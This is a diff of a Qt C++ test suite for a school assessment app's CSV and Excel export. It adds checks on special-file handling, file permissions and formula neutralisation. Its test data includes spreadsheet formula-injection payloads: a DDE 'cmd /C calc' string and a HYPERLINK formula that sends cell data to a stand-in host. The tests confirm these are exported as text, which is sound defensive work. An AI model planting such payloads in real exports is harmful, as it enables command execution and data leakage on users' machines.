@@ -22,6 +22,8 @@
 #include <QTimer>
 #include <QXmlStreamReader>
 #include <QtTest>
+#include <sys/stat.h>
+#include <sys/sysmacros.h>
 #include <unistd.h>
 
 namespace {
@@ -32,19 +34,24 @@ const QString kSeparated = QStringLiteral("Петров; Пётр");
 const QString kTwoLines = QStringLiteral("Сидоров\nСидор Ёлкин");
 
 // Three teachers with known results; the statistics list them by name, newest first.
+// Hashing a password takes a moment: the tests that never log in keep them as typed.
 struct Fixture {
-    TempDatabase db;
-    qint64 quoted = db.addUser(kQuoted, passwords::hash(QStringLiteral("q")), 1);
-    qint64 separated = db.addUser(kSeparated, passwords::hash(QStringLiteral("s")), 1);
-    qint64 twoLines = db.addUser(kTwoLines, passwords::hash(QStringLiteral("t")), 1);
-    Fixture()
+    enum class Login { Needed, NotNeeded };
+    explicit Fixture(Login login = Login::Needed) : login(login)
     {
-        db.addUser(QStringLiteral("Администратор"), passwords::hash(QStringLiteral("adm")), 2);
+        db.addUser(QStringLiteral("Администратор"), password(QStringLiteral("adm")), 2);
         db.addResult(quoted, QStringLiteral("2026-03-05 14:07:31"), {49, 50, 79, 80, 100, 101, 0, 60, 70});
         db.addResult(quoted, QStringLiteral("2026-04-01 09:00:00"), {90, 90, 90, 90, 90, 90, 90, 90, 90});
         db.addResult(separated, QStringLiteral("2026-02-10 10:10:10"), {10, 20, 30, 40, 50, 60, 70, 80, 90});
         db.addResult(twoLines, QStringLiteral("2026-01-02 03:04:05"), {55, 55, 55, 55, 55, 55, 55, 55, 55});
     }
+    QString password(const QString& typed) const { return login == Login::Needed ? passwords::hash(typed) : typed; }
+
+    Login login;
+    TempDatabase db;
+    qint64 quoted = db.addUser(kQuoted, password(QStringLiteral("q")), 1);
+    qint64 separated = db.addUser(kSeparated, password(QStringLiteral("s")), 1);
+    qint64 twoLines = db.addUser(kTwoLines, password(QStringLiteral("t")), 1);
 };
 
 // The statistics query as the window has it, narrowed by a part of the name.
@@ -188,6 +195,50 @@ QList<QStringList> csvRowsOf(const QString& path)
     return bytes.startsWith("\xEF\xBB\xBF") ? parseCsv(QString::fromUtf8(bytes.mid(3))) : QList<QStringList>{};
 }
 
+QString suffixOf(ExportFormat format)
+{
+    return format == ExportFormat::Csv ? QStringLiteral(".csv") : QStringLiteral(".xlsx");
+}
+
+QByteArray bytesOf(const QString& path)
+{
+    QFile file(path);
+    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
+}
+
+// The files of a folder, hidden ones too, except the filler of a full disk.
+QStringList filesIn(const QString& dir)
+{
+    QStringList files = QDir(dir).entryList(QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot);
+    files.removeAll(QStringLiteral("filler"));
+    return files;
+}
+
+constexpr qint64 kPage = 4096;
+
+// Adds enough results that an export is a few hundred kilobytes.
+void addManyResults(Fixture& f)
+{
+    f.db.connection().execute(QStringLiteral("begin"), {});
+    for (int r = 0; r < 3000; ++r)
+        f.db.addResult(f.separated, QStringLiteral("2025-01-01 10:00:00"), {r % 101, 1, 2, 3, 4, 5, 6, 7, 8});
+    f.db.connection().execute(QStringLiteral("commit"), {});
+}
+
+// The database tool's exit code and standard error.
+QPair<int, QString> runTool(Fixture& f, const QStringList& args)
+{
+    QProcess tool;
+    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
+    env.insert(QStringLiteral("PEDASSESS_DB_PASSWORD"), f.db.password());
+    tool.setProcessEnvironment(env);
+    tool.start(QStringLiteral(PEDASSESS_DB_TOOL),
+               QStringList{QStringLiteral("export"), QStringLiteral("--file"), f.db.path()} + args);
+    if (!tool.waitForFinished(60000))
+        return {-1, QStringLiteral("the tool did not finish")};
+    return {tool.exitCode(), QString::fromUtf8(tool.readAllStandardError())};
+}
+
 } // namespace
 
 class ExportsTest : public QObject {
@@ -200,6 +251,11 @@ private slots:
     void summaryCountsEveryResultAndEachTeachersLatest();
     void failedWriteLeavesNoHalfFile_data();
     void failedWriteLeavesNoHalfFile();
+    void onlyARegularFileOrANewNameIsWritten_data();
+    void onlyARegularFileOrANewNameIsWritten();
+    void writtenFileIsNeverOpenerThanTheOne_data();
+    void writtenFileIsNeverOpenerThanTheOne();
+    void formulaLikeNamesStayText();
     void statisticsWindowExportsWhatItShows();
     void ownResultsWindowExportsOwnRows();
     void databaseToolExports();
@@ -214,6 +270,17 @@ void ExportsTest::csvFieldRules_data()
     QTest::newRow("quote") << kQuoted << QStringLiteral("\"Иванова \"\"Мама\"\" Анна\"");
     QTest::newRow("line break") << kTwoLines << QStringLiteral("\"Сидоров\nСидор Ёлкин\"");
     QTest::newRow("comma is not a separator here") << QStringLiteral("a, b") << QStringLiteral("a, b");
+    QTest::newRow("empty") << QString() << QString();
+    // What a spreadsheet would run as a formula becomes text: an apostrophe, in quotes.
+    QTest::newRow("= formula") << QStringLiteral("=HYPERLINK(\"http://x.ru\";\"Отчёт\")")
+                               << QStringLiteral("\"'=HYPERLINK(\"\"http://x.ru\"\";\"\"Отчёт\"\")\"");
+    QTest::newRow("+") << QStringLiteral("+7 900 1") << QStringLiteral("\"'+7 900 1\"");
+    QTest::newRow("-") << QStringLiteral("-2+3+cmd|' /C calc'!A0") << QStringLiteral("\"'-2+3+cmd|' /C calc'!A0\"");
+    QTest::newRow("@") << QStringLiteral("@SUM(1+1)") << QStringLiteral("\"'@SUM(1+1)\"");
+    QTest::newRow("tab") << QStringLiteral("\t=1+1") << QStringLiteral("\"'\t=1+1\"");
+    QTest::newRow("CR") << QStringLiteral("\r=1+1") << QStringLiteral("\"'\r=1+1\"");
+    QTest::newRow("= later in the name") << QStringLiteral("Анна = Мария-Луиза")
+                                         << QStringLiteral("Анна = Мария-Луиза");
 }
 
 void ExportsTest::csvFieldRules()
@@ -227,7 +294,7 @@ void ExportsTest::csvFieldRules()
 // mark and the Russian date form; names with quotes, ";" and line breaks survive.
 void ExportsTest::csvCarriesEveryValueInTheGridsOrder()
 {
-    Fixture f;
+    Fixture f(Fixture::Login::NotNeeded);
     const QString path = f.db.folder() + QStringLiteral("/all.csv");
     writeExport(statistics(f.db, {}), ExportFormat::Csv, path);
     QFile file(path);
@@ -264,7 +331,7 @@ void ExportsTest::csvCarriesEveryValueInTheGridsOrder()
 // the summary with the date and the filter.
 void ExportsTest::workbookHasRealValuesColoursAndSummary()
 {
-    Fixture f;
+    Fixture f(Fixture::Login::NotNeeded);
     const QString path = f.db.folder() + QStringLiteral("/Статистика.xlsx");
     writeExport(statistics(f.db, QStringLiteral("ов")), ExportFormat::Workbook, path);
 
@@ -304,7 +371,7 @@ void ExportsTest::workbookHasRealValuesColoursAndSummary()
 
 void ExportsTest::summaryCountsEveryResultAndEachTeachersLatest()
 {
-    Fixture f;
+    Fixture f(Fixture::Login::NotNeeded);
     const ResultSummary summary = summarize(statistics(f.db, {}));
     QCOMPARE(summary.results, 4);
     QCOMPARE(summary.users, 3);
@@ -322,28 +389,42 @@ void ExportsTest::summaryCountsEveryResultAndEachTeachersLatest()
 void ExportsTest::failedWriteLeavesNoHalfFile_data()
 {
     QTest::addColumn<int>("format");
-    QTest::addColumn<QString>("cause");
-    QTest::newRow("workbook, read-only folder") << int(ExportFormat::Workbook) << "read-only";
-    QTest::newRow("csv, read-only folder") << int(ExportFormat::Csv) << "read-only";
-    QTest::newRow("workbook, full disk") << int(ExportFormat::Workbook) << "full";
-    QTest::newRow("csv, full disk") << int(ExportFormat::Csv) << "full";
+    QTest::addColumn<QString>("cause");    // read-only, one page short, room
+    QTest::addColumn<QString>("sentence"); // what follows «file»: in the message; empty: written
+    const QString noRoom = QStringLiteral("на диске не хватило места");
+    for (const auto format : {ExportFormat::Workbook, ExportFormat::Csv}) {
+        const QByteArray name = format == ExportFormat::Csv ? "csv" : "workbook";
+        QTest::newRow(name + ", read-only disk") << int(format) << "read-only"
+                                                 << "в эту папку нельзя записывать";
+        // The last bytes do not fit: only the final flush fails.
+        QTest::newRow(name + ", a page short") << int(format) << "short" << noRoom;
+        QTest::newRow(name + ", just room") << int(format) << "room"
+                                            << "";
+    }
 }
 
-// A file that cannot be written is reported with the folder to check and the system's
-// words; an older file of that name stays as it was and nothing else is left behind.
+// A file that cannot be written is reported with its cause and the system's words; an older
+// file of that name stays byte for byte as it was and nothing else is left behind. Where the
+// file just fits, it is written whole.
 void ExportsTest::failedWriteLeavesNoHalfFile()
 {
     QFETCH(int, format);
     QFETCH(QString, cause);
-    Fixture f;
-    // Enough rows that the file does not fit in what the full disk has left.
-    f.db.connection().execute(QStringLiteral("begin"), {});
-    for (int r = 0; r < 3000; ++r)
-        f.db.addResult(f.separated, QStringLiteral("2025-01-01 10:00:00"), {r % 101, 1, 2, 3, 4, 5, 6, 7, 8});
-    f.db.connection().execute(QStringLiteral("commit"), {});
+    QFETCH(QString, sentence);
+    Fixture f(Fixture::Login::NotNeeded);
+    addManyResults(f);
+    const ResultTable table = statistics(f.db, {});
+    const QString reference = f.db.folder() + QStringLiteral("/reference") + suffixOf(ExportFormat(format));
+    writeExport(table, ExportFormat(format), reference);
+    const qint64 size = QFileInfo(reference).size();
+    // A workbook's size varies by a few bytes from one writing to the next (its zipped times).
+    const qint64 slack = format == int(ExportFormat::Csv) ? 0 : 64;
+    const qint64 roomyPages = (size + slack + kPage - 1) / kPage;
+    const qint64 shortPages = (size - slack - 1) / kPage;
+
     const QString dir = f.db.folder() + QStringLiteral("/disk");
     QVERIFY(QDir().mkpath(dir));
-    Tmpfs disk(dir, "512k");
+    Tmpfs disk(dir, "2m");
     if (!disk.mounted())
         QSKIP(qPrintable(QStringLiteral("cannot mount a tmpfs: ") + disk.error()));
     const QString path = dir + QStringLiteral("/отчёт.out");
@@ -352,22 +433,201 @@ void ExportsTest::failedWriteLeavesNoHalfFile()
         QVERIFY(old.open(QIODevice::WriteOnly));
         old.write("старый файл");
     }
-    if (cause == QLatin1String("full"))
-        QVERIFY(fillDisk(dir + QStringLiteral("/filler")) > 0);
+    const QString filler = dir + QStringLiteral("/filler");
+    if (cause == QLatin1String("short"))
+        QVERIFY(leaveRoom(filler, shortPages * kPage));
+    else if (cause == QLatin1String("room"))
+        QVERIFY(leaveRoom(filler, roomyPages * kPage));
     else
         QVERIFY(disk.remount(true));
 
     try {
-        writeExport(statistics(f.db, {}), ExportFormat(format), path);
-        QFAIL("the write was reported as done");
+        writeExport(table, ExportFormat(format), path);
+        QVERIFY2(sentence.isEmpty(), "the write was reported as done");
     } catch (const ExportError& e) {
-        QVERIFY(e.sentence().startsWith(QStringLiteral("Не удалось записать файл «%1».").arg(path)));
+        QVERIFY2(!sentence.isEmpty(), qPrintable(e.sentence()));
+        QVERIFY2(e.sentence().startsWith(QStringLiteral("Не удалось записать файл «%1»: %2").arg(path, sentence)),
+                 qPrintable(e.sentence()));
         QVERIFY(!e.detail().isEmpty());
     }
-    QCOMPARE(readText(path), QStringLiteral("старый файл"));
-    QStringList left = QDir(dir).entryList(QDir::Files | QDir::Hidden);
-    left.removeAll(QStringLiteral("filler"));
-    QCOMPARE(left, QStringList({QStringLiteral("отчёт.out")}));
+    if (sentence.isEmpty()) {
+        if (format == int(ExportFormat::Csv))
+            QCOMPARE(bytesOf(path), bytesOf(reference));
+        else
+            QCOMPARE(readSheet(path, 1).cells.size(), readSheet(reference, 1).cells.size());
+    } else {
+        QCOMPARE(readText(path), QStringLiteral("старый файл"));
+    }
+    QCOMPARE(filesIn(dir), QStringList({QStringLiteral("отчёт.out")}));
+}
+
+void ExportsTest::onlyARegularFileOrANewNameIsWritten_data()
+{
+    QTest::addColumn<QString>("kind");   // what is under the name
+    QTest::addColumn<QString>("writer"); // csv, xlsx: the windows' export; tool: pedassess-db export
+    // clang-format off
+    QTest::newRow("FIFO, csv")                << "fifo"         << "csv";
+    QTest::newRow("FIFO, xlsx")               << "fifo"         << "xlsx";
+    QTest::newRow("FIFO, tool")               << "fifo"         << "tool";
+    QTest::newRow("link to a FIFO, csv")      << "link to fifo" << "csv";
+    QTest::newRow("link to a FIFO, tool")     << "link to fifo" << "tool";
+    QTest::newRow("device, xlsx")             << "device"       << "xlsx";
+    QTest::newRow("device, tool")             << "device"       << "tool";
+    QTest::newRow("/dev/null, tool")          << "/dev/null"    << "tool";
+    QTest::newRow("folder, csv")              << "folder"       << "csv";
+    QTest::newRow("link to nothing, csv")     << "dangling"     << "csv";
+    QTest::newRow("link to a file, csv")      << "link to file" << "csv";
+    QTest::newRow("link to a file, tool")     << "link to file" << "tool";
+    // clang-format on
+}
+
+// A device, a FIFO (also behind a symbolic link) or a folder under the name is refused with
+// a sentence and left as it was; a link to a regular file writes that file, the link stays.
+void ExportsTest::onlyARegularFileOrANewNameIsWritten()
+{
+    QFETCH(QString, kind);
+    QFETCH(QString, writer);
+    Fixture f(Fixture::Login::NotNeeded);
+    const QString dir = f.db.folder() + QStringLiteral("/out");
+    QVERIFY(QDir().mkpath(dir));
+    const QString node = dir + QStringLiteral("/узел");
+    QString path = dir + QStringLiteral("/выгрузка.") + (writer == QLatin1String("xlsx") ? "xlsx" : "csv");
+    const QByteArray nodeName = QFile::encodeName(node);
+    if (kind == QLatin1String("/dev/null")) {
+        struct stat null {};
+        if (::stat("/dev/null", &null) != 0 || !S_ISCHR(null.st_mode))
+            QSKIP("/dev/null is not a character device here");
+        path = QStringLiteral("/dev/null");
+    } else if (kind == QLatin1String("device")) {
+        if (::mknod(QFile::encodeName(path).constData(), S_IFCHR | 0666, makedev(1, 3)) != 0)
+            QSKIP("cannot make a device node here");
+    } else if (kind == QLatin1String("folder")) {
+        QVERIFY(QDir().mkpath(path));
+    } else if (kind == QLatin1String("fifo")) {
+        QCOMPARE(::mkfifo(QFile::encodeName(path).constData(), 0666), 0);
+    } else if (kind == QLatin1String("link to fifo")) {
+        QCOMPARE(::mkfifo(nodeName.constData(), 0666), 0);
+        QVERIFY(QFile::link(node, path));
+    } else if (kind == QLatin1String("dangling")) {
+        QVERIFY(QFile::link(node, path));
+    } else if (kind == QLatin1String("link to file")) {
+        QFile old(node);
+        QVERIFY(old.open(QIODevice::WriteOnly));
+        QVERIFY(QFile::link(node, path));
+    }
+    const QByteArray name = QFile::encodeName(path);
+    struct stat before {};
+    QCOMPARE(::lstat(name.constData(), &before), 0);
+    const QStringList filesBefore = filesIn(dir);
+
+    QString error;
+    if (writer == QLatin1String("tool")) {
+        const auto [code, text] =
+            runTool(f, {QStringLiteral("--format"), QStringLiteral("csv"), QStringLiteral("--out"), path});
+        if (code != 0)
+            error = text;
+    } else {
+        try {
+            writeExport(statistics(f.db, {}),
+                        writer == QLatin1String("csv") ? ExportFormat::Csv : ExportFormat::Workbook, path);
+        } catch (const ExportError& e) {
+            error = e.sentence();
+        }
+    }
+    struct stat after {};
+    QCOMPARE(::lstat(name.constData(), &after), 0);
+    QCOMPARE(filesIn(dir), filesBefore);
+    if (kind == QLatin1String("link to file")) {
+        QCOMPARE(error, QString());
+        QVERIFY(S_ISLNK(after.st_mode));
+        QCOMPARE(csvRowsOf(node).size(), 5);
+        return;
+    }
+    QVERIFY2(
+        error.startsWith(QStringLiteral("Не удалось записать файл «%1»: под этим именем не обычный файл").arg(path)),
+        qPrintable(error));
+    // The very same node, untouched.
+    QCOMPARE(after.st_ino, before.st_ino);
+    QCOMPARE(after.st_mode, before.st_mode);
+    QCOMPARE(after.st_rdev, before.st_rdev);
+    QCOMPARE(after.st_size, before.st_size);
+    if (kind == QLatin1String("link to fifo")) {
+        struct stat fifo {};
+        QCOMPARE(::lstat(nodeName.constData(), &fifo), 0);
+        QVERIFY(S_ISFIFO(fifo.st_mode));
+    }
+}
+
+void ExportsTest::writtenFileIsNeverOpenerThanTheOne_data()
+{
+    QTest::addColumn<int>("oldMode"); // -1: no file before
+    QTest::addColumn<int>("oldGroup");
+    QTest::addColumn<int>("mode"); // of the file written
+    QTest::newRow("new name") << -1 << -1 << 0600;
+    QTest::newRow("0644 stays") << 0644 << -1 << 0644;
+    QTest::newRow("0640 stays") << 0640 << -1 << 0640;
+    QTest::newRow("0600 stays") << 0600 << -1 << 0600;
+    QTest::newRow("0660 with its group") << 0660 << 100 << 0660;
+}
+
+// The results of a whole school are no one else's: a new export is the user's alone, and a
+// replaced one keeps its mode and group.
+void ExportsTest::writtenFileIsNeverOpenerThanTheOne()
+{
+    QFETCH(int, oldMode);
+    QFETCH(int, oldGroup);
+    QFETCH(int, mode);
+    Fixture f(Fixture::Login::NotNeeded);
+    const QString path = f.db.folder() + QStringLiteral("/выгрузка.csv");
+    const QByteArray name = QFile::encodeName(path);
+    if (oldMode >= 0) {
+        QFile old(path);
+        QVERIFY(old.open(QIODevice::WriteOnly));
+        old.close();
+        QCOMPARE(::chmod(name.constData(), mode_t(oldMode)), 0);
+        if (oldGroup >= 0 && ::chown(name.constData(), uid_t(-1), gid_t(oldGroup)) != 0)
+            QSKIP("cannot give the file another group");
+    }
+    writeExport(statistics(f.db, {}), ExportFormat::Csv, path);
+    struct stat written {};
+    QCOMPARE(::stat(name.constData(), &written), 0);
+    QCOMPARE(int(written.st_mode & 07777), mode);
+    if (oldGroup >= 0)
+        QCOMPARE(int(written.st_gid), oldGroup);
+    QCOMPARE(csvRowsOf(path).size(), 5);
+}
+
+// Names a spreadsheet would run as formulas: text in the CSV (after an apostrophe) and text
+// cells in the workbook, never formulas.
+void ExportsTest::formulaLikeNamesStayText()
+{
+    Fixture f(Fixture::Login::NotNeeded);
+    const QStringList names{QStringLiteral("=HYPERLINK(\"http://x.ru/?\"&A1;\"Иванова\")"),
+                            QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0"), QStringLiteral("-1+Петрова"),
+                            QStringLiteral("+Сидорова")};
+    for (const QString& name : names)
+        f.db.addResult(f.db.addUser(name, QStringLiteral("x"), 1), QStringLiteral("2026-01-01 10:00:00"),
+                       {1, 2, 3, 4, 5, 6, 7, 8, 9});
+    const ResultTable table = statistics(f.db, {});
+    const QString csv = f.db.folder() + QStringLiteral("/формулы.csv");
+    const QString workbook = f.db.folder() + QStringLiteral("/формулы.xlsx");
+    writeExport(table, ExportFormat::Csv, csv);
+    writeExport(table, ExportFormat::Workbook, workbook);
+
+    QStringList csvNames;
+    for (const QStringList& row : csvRowsOf(csv))
+        csvNames << row.first();
+    QStringList sheetNames;
+    const Sheet sheet = readSheet(workbook, 1);
+    for (int row = 2; sheet.cells.contains(at(0, row)); ++row) {
+        QVERIFY(!sheet.cells[at(0, row)].isNumber);
+        sheetNames << sheet.cells[at(0, row)].text;
+    }
+    for (const QString& name : names) {
+        QVERIFY2(csvNames.contains(QLatin1Char('\'') + name), qPrintable(name));
+        QVERIFY2(sheetNames.contains(name), qPrintable(name));
+    }
+    QVERIFY(!unzipped(workbook, QStringLiteral("xl/worksheets/sheet1.xml")).contains("<f>"));
 }
 
 // "Экспорт…" of the statistics window writes the rows the filter leaves, in the format the
@@ -408,7 +668,9 @@ void ExportsTest::statisticsWindowExportsWhatItShows()
     QVERIFY(dialogs.texts(DialogScript::Kind::SaveFile).first().contains(QStringLiteral("Книга Excel (*.xlsx)")));
     const QStringList errors = dialogs.texts(DialogScript::Kind::Error);
     QCOMPARE(errors.size(), 1);
-    QVERIFY(errors.first().startsWith(QStringLiteral("Не удалось записать файл «/нет/такой/папки/файл.csv».")));
+    QVERIFY2(errors.first().startsWith(QStringLiteral("Не удалось записать файл «/нет/такой/папки/файл.csv»: такой "
+                                                      "папки нет.")),
+             qPrintable(errors.first()));
 }
 
 void ExportsTest::ownResultsWindowExportsOwnRows()
@@ -433,7 +695,7 @@ void ExportsTest::ownResultsWindowExportsOwnRows()
 
 void ExportsTest::databaseToolExports()
 {
-    Fixture f;
+    Fixture f(Fixture::Login::NotNeeded);
     const QString path = f.db.folder() + QStringLiteral("/tool.csv");
     QProcess tool;
     QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
